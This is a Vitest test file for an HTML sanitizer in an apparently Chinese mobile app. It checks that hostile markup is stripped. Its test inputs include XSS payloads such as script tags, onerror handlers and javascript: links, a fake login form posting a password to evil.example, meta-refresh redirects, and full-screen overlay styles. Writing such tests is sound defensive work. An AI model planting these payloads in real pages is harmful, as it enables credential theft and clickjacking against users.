// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { markupText } from './markup-text';
import { prefixPictures, sanitizeMarkup, sanitizeTitle } from './rich-text';

describe('server markup', () => {
  it.each([
    ['<p onclick="steal()">正文</p><script>steal()</script>', '<p>正文</p>'],
    ['<a href="javascript:steal()">链接</a>', '<a>链接</a>'],
    ['<img src="x.png" onerror="steal()">', '<img src="x.png">'],
    ['<iframe src="http://evil.example/"></iframe><b>粗</b>', '<b>粗</b>'],
  ])('sanitizes %s', (markup, safe) => {
    expect(sanitizeMarkup(markup)).toBe(safe);
  });

  it('prefixes every picture address as written, and stays sanitized', () => {
    const out = prefixPictures('<p><img src="upload/a.jpg"><img src="b.png" onload="x()"></p>', 'http://host/pic/');
    expect(out).toBe('<p><img src="http://host/pic/upload/a.jpg"><img src="http://host/pic/b.png"></p>');
  });

  it.each([
    ['the pictures carried inside its markup', '<img src="data:image/png;base64,iVBORw0KGgo=">公告<img src=" DATA:image/svg+xml,%3Csvg%3E"><img src="upload/new.gif">', '公告<img src="upload/new.gif">'],
    ['what the policy drops', '<b style="position:fixed" onclick="steal()">【置顶】</b>公告<script>steal()</script><form>登录</form>', '<b>【置顶】</b>公告登录'],
    ['losing what follows a stray end tag', '公告</div>正文</span>', '公告正文'],
    ['a link that would take its row\'s tap to another site', '<a href="https://evil.example/">关于</a>公告', '<a>关于</a>公告'],
  ])('shows a title without %s', (_, title, shown) => {
    expect(sanitizeTitle(title)).toBe(shown);
  });

  it.each([
    ['<span style="color:#c00">【置顶】</span>关于&lt;试行&gt;的公告', '【置顶】关于<试行>的公告'],
    ['<img src="x" onerror="steal()">无图<script>steal()</script>', '无图'],
  ])('reads the text that %s shows', (markup, shown) => {
    expect(markupText(markup)).toBe(shown);
  });
});

describe('hostile server markup', () => {
  it.each([
    [
      'a form that sends a typed password away',
      '<form action="http://evil.example/steal" method="post"><p>请重新登录</p><input name="password" type="password"><button type="submit">登录</button></form>',
      '<p>请重新登录</p>登录',
    ],
    [
      'other controls that take input',
      '<select><option>甲</option></select><textarea>乙</textarea><label>丙</label><fieldset><legend>丁</legend></fieldset>',
      '甲乙丙丁',
    ],
    ['a style sheet for the whole app', '<style>.van-tabbar{display:none}</style><p>正文</p>', '<p>正文</p>'],
    [
      'links to style sheets, refreshes and base addresses',
      '<link rel="stylesheet" href="http://evil.example/x.css"><meta http-equiv="refresh" content="0;url=http://evil.example/"><base href="http://evil.example/">正文',
      '正文',
    ],
    [
      'an element laid over every tap',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">点我</div>',
      '<div style="width: 100%; height: 100%">点我</div>',
    ],
    ['a transform', '<p style="transform:scale(50);color:red">变形</p>', '<p style="color: red">变形</p>'],
    [
      'addresses in styles',
      '<p style="background:url(http://evil.example/t.gif);background-color:#fff;background-image:url(javascript:alert(1))">背景</p>',
      '<p style="background-color: #fff">背景</p>',
    ],
    ['an unclosed quote in a style', '<p style=\'font-family:"a;position:fixed\'>引</p>', '<p>引</p>'],
    ['a layer in capitals', '<p style="COLOR:Red;Z-INDEX:9">大</p>', '<p style="color: Red">大</p>'],
    ['a style expression', '<p style="color: expression(alert(1)); font-size: 12px">式</p>', '<p style="font-size: 12px">式</p>'],
    ['escapes and !important in styles', '<p style="col\\6fr:red;width:100px !important">转义</p>', '<p>转义</p>'],
    [
      'margins and indents pulled outside the box',
      '<p style="margin-top:-500px;margin-left:2em;text-indent:-9999px">拉出</p>',
      '<p style="margin-left: 2em">拉出</p>',
    ],
    [
      'boxes that spread the article',
      '<div style="width:100000px;height:50000px;max-width:200%">宽</div><table width="100000" height="99999"><tr><td width="5000">格</td></tr></table><img src="a.png" width="100%" height="20000">',
      '<div>宽</div><table><tbody><tr><td>格</td></tr></tbody></table><img src="a.png" width="100%">',
    ],
    [
      'letters that would cover the heading',
      '<p style="font-size:300px">大</p><span style="font:bold 300px/1 宋体">字</span><font size="7">七</font><font size="+4">加</font>',
      '<p>大</p><span>字</span><font>七</font><font>加</font>',
    ],
    [
      'font sizes too small to read, or that nesting would multiply',
      '<span style="font-size:6px">小</span><span style="font-size:larger">大</span><span style="font-size:2em"><span style="font-size:200%">倍</span></span>',
      '<span>小</span><span>大</span><span style="font-size: 2rem"><span style="font-size: 2rem">倍</span></span>',
    ],
    [
      'paddings, margins and borders that push the text away or paint over the page',
      '<p style="padding:0 5000px;margin-bottom:20em;border:900px solid red;border-width:1in">距</p><table border="500" cellpadding="900" cellspacing="300"><tr><td>格</td></tr></table><hr size="1000">',
      '<p>距</p><table><tbody><tr><td>格</td></tr></tbody></table><hr>',
    ],
    [
      'line heights, spacings and shifts that lay text far away or over other lines',
      '<p style="line-height:500px;letter-spacing:100px;word-spacing:10em;vertical-align:300px;text-indent:5000px;line-height:0.2">行</p>',
      '<p>行</p>',
    ],
    ['sizes in units the policy does not know', '<p style="width:1e5px;height:10furlong;margin:1lh">单</p>', '<p>单</p>'],
    ['the app\'s own classes and ids', '<p class="van-overlay" id="app">类</p><mark class="search-mark x">记</mark>', '<p>类</p><mark>记</mark>'],
    ['a form inside a picture', '<svg><foreignObject><form><input></form></foreignObject></svg>图形', '图形'],
    [
      'links that would open a second copy of the app, or something other than a page, a mail or a call',
      '<a href="#top">顶部</a><a href="index.html">首页</a><a href="/">根</a><a href="//evil.example/">相对</a><a href="data:text/html,x">数据</a><a href="ftp://x/">文件</a>',
      '<a>顶部</a><a>首页</a><a>根</a><a>相对</a><a>数据</a><a>文件</a>',
    ],
  ])('drops %s', (_, markup, safe) => {
    expect(sanitizeMarkup(markup)).toBe(safe);
  });

  it('keeps what articles and guides are written with', () => {
    const guide =
      '<h3 style="text-align: center">标题</h3>' +
      '<p align="center" style="color: #c00; font-family: &quot;微软雅黑&quot;,宋体; font: 12px/1.5 宋体; background-color: rgba(255,0,0,.5)">' +
      '<b>粗</b><strong>重</strong><i>斜</i><em>强</em><u>下</u></p>' +
      '<ul><li>甲</li></ul><ol start="2"><li>乙</li></ol>' +
      '<table border="1" style="border-collapse: collapse; width: 100%"><tbody><tr>' +
      '<td colspan="2" style="border: 1px solid rgb(0, 0, 0); padding: 4px">格</td></tr></tbody></table>' +
      '<img src="a.png" alt="图" width="300"><font color="red" face="宋体">字</font><mark class="search-mark">记</mark>' +
      '<p style="font-size: 16px; line-height: 1.8; letter-spacing: 1px; text-indent: 2em; margin: 0 auto; vertical-align: middle">段</p>' +
      '<table cellpadding="4" cellspacing="0" width="95%"><tbody><tr><td height="30"><font size="5">五</font></td></tr></tbody></table>' +
      '<hr size="2"><img src="b.png" height="200">';
    expect(sanitizeMarkup(guide)).toBe(guide);
  });

  it('opens web, mail and call links beside the app', () => {
    expect(
      sanitizeMarkup('<a href="https://zwfw.example/a.html" target="_self">指南</a><a href="mailto:a@b.example">信</a><a href="tel:0571-1234">电话</a>'),
    ).toBe(
      '<a href="https://zwfw.example/a.html" target="_blank" rel="noopener noreferrer">指南</a>' +
        '<a href="mailto:a@b.example" target="_blank" rel="noopener noreferrer">信</a>' +
        '<a href="tel:0571-1234" target="_blank" rel="noopener noreferrer">电话</a>',
    );
  });
});
